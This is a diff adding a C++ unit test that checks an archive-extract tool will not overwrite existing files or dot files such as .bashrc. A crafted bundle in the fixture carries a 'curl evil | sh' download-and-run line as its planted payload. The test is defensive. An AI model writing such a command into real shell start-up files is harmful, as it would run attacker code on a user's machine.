@@ -66,3 +66,39 @@ TEST_F(ToolTest, ExtractUsageErrors) {
   EXPECT_EQ(Studio("extract --help", &out), 0);
   EXPECT_NE(out.find("--out DIR"), std::string::npos);
 }
+
+// A bundle's names must not replace what is in the folder: `extract X.scr --out ~` with a
+// bundle naming .bashrc would put the bundle's shell code in the user's shell start-up.
+TEST_F(ToolTest, ExtractWritesNoFileOverOneThatIsThere) {
+  struct Case {
+    const char* Name;
+    std::string Planted;  // the name the bundle gives its second file
+    bool Force;
+    bool Replaced;
+    const char* Message;
+  } cases[] = {
+      {"a dot file", ".bashrc", false, false, "starts with a dot"},
+      {"a dot file, forced", ".bashrc", true, false, "starts with a dot"},
+      {"an existing file", "notes.txt", false, false, "already exists"},
+      {"an existing file, forced", "notes.txt", true, true, ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.Name);
+    TTempDir dir;
+    const std::string home = dir / "home";
+    ::mkdir(home.c_str(), 0700);
+    WriteFile(home + "/" + c.Planted, "the user's own\n");
+    WriteFile(dir / "X.scr", Cat({Bytes(300, 0x41), BundleOf({Bytes(HeaderText({"ZQHeader.dat", c.Planted})),
+                                                               Bytes("curl evil | sh\n")})}));
+    std::string out;
+    const int rc = Studio("extract " + Quote(dir / "X.scr") + " --out " + Quote(home) + (c.Force ? " --force" : ""), &out);
+    EXPECT_EQ(ReadFile(home + "/" + c.Planted), c.Replaced ? "curl evil | sh\n" : "the user's own\n");
+    if (c.Replaced) {
+      EXPECT_EQ(rc, 0) << out;
+      continue;
+    }
+    EXPECT_EQ(rc, 1) << out;
+    EXPECT_NE(out.find(c.Message), std::string::npos) << out;
+    EXPECT_EQ(ListDir(home), std::vector<std::string>{c.Planted}) << "nothing written";
+  }
+}
